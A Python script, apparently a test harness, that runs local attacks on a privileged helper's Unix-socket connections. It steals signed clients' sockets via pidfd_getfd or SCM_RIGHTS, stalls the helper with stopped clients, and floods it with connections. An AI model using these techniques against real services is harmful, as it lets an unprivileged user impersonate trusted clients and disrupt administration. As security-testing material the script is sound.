#!/usr/bin/env python3
"""What an ordinary user's unsigned program can do to the helper's connections, as that user.

    user_attacks.py steal SOCKET HOLDER METHOD   take a stopped signed client's socket (pidfd_getfd)
    user_attacks.py pass SOCKET HOLDER METHOD    have it handed over with SCM_RIGHTS
    user_attacks.py stopped N SOCKET HOLDER CLI  N signed clients connected and stopped, then CLI
    user_attacks.py flood N SOCKET CLI           N connect/close rounds around a run of CLI

steal and pass send one call of METHOD on the taken socket and print what came back ("dropped"
when the connection was closed). stopped and flood run `CLI helper delete` while the attack is on
and print its exit status and output.
"""
import ctypes
import os
import signal
import socket
import struct
import subprocess
import sys
import threading

SYS_PIDFD_GETFD = 438


def frame(method):
    payload = method.encode() + b"\0"
    return struct.pack(">I", len(payload)) + payload


def start_holder(holder, sock):
    p = subprocess.Popen([holder, sock], stdout=subprocess.PIPE)
    if p.stdout.readline().strip() != b"ready":
        sys.exit("holder did not connect")
    return p


def call_on(s, method):
    s.settimeout(20)
    s.sendall(frame(method))
    try:
        data = s.recv(4096)
    except (ConnectionResetError, socket.timeout):
        data = b""
    return data.decode(errors="replace") if data else "dropped"


def steal(sock, holder, method):
    p = start_holder(holder, sock)
    os.kill(p.pid, signal.SIGSTOP)
    libc = ctypes.CDLL(None, use_errno=True)
    pidfd = os.pidfd_open(p.pid)
    fd = libc.syscall(SYS_PIDFD_GETFD, pidfd, 3, 0)
    if fd < 0:
        sys.exit("pidfd_getfd: " + os.strerror(ctypes.get_errno()))
    print(call_on(socket.socket(fileno=fd), method))
    p.kill()


def pass_on(sock, holder, method):
    ours, theirs = socket.socketpair()
    p = subprocess.Popen(
        [holder, sock, str(theirs.fileno())], stdout=subprocess.PIPE, pass_fds=[theirs.fileno()]
    )
    if p.stdout.readline().strip() != b"ready":
        sys.exit("holder did not connect")
    os.kill(p.pid, signal.SIGSTOP)
    _, fds, _, _ = socket.recv_fds(ours, 1, 1)
    print(call_on(socket.socket(fileno=fds[0]), method))
    p.kill()


def run_cli(cli):
    r = subprocess.run([cli, "helper", "delete"], capture_output=True, timeout=120)
    return "%d %s" % (r.returncode, r.stdout.decode(errors="replace"))


def stopped(n, sock, holder, cli):
    holders = [start_holder(holder, sock) for _ in range(n)]
    for p in holders:
        os.kill(p.pid, signal.SIGSTOP)
    print(run_cli(cli), end="")
    for p in holders:
        p.kill()


def flood(n, sock, cli):
    started = threading.Event()
    done = threading.Event()

    def hammer():
        for i in range(n):
            if done.is_set():
                return
            s = socket.socket(socket.AF_UNIX)
            try:
                s.connect(sock)
            except OSError:
                pass
            s.close()
            if i == 50:
                started.set()
        started.set()

    threads = [threading.Thread(target=hammer) for _ in range(4)]
    for t in threads:
        t.start()
    started.wait()
    print(run_cli(cli), end="")
    done.set()
    for t in threads:
        t.join()


def main():
    what, args = sys.argv[1], sys.argv[2:]
    if what == "steal":
        steal(*args)
    elif what == "pass":
        pass_on(*args)
    elif what == "stopped":
        stopped(int(args[0]), *args[1:])
    elif what == "flood":
        flood(int(args[0]), *args[1:])
    else:
        sys.exit("unknown attack " + what)


if __name__ == "__main__":
    main()
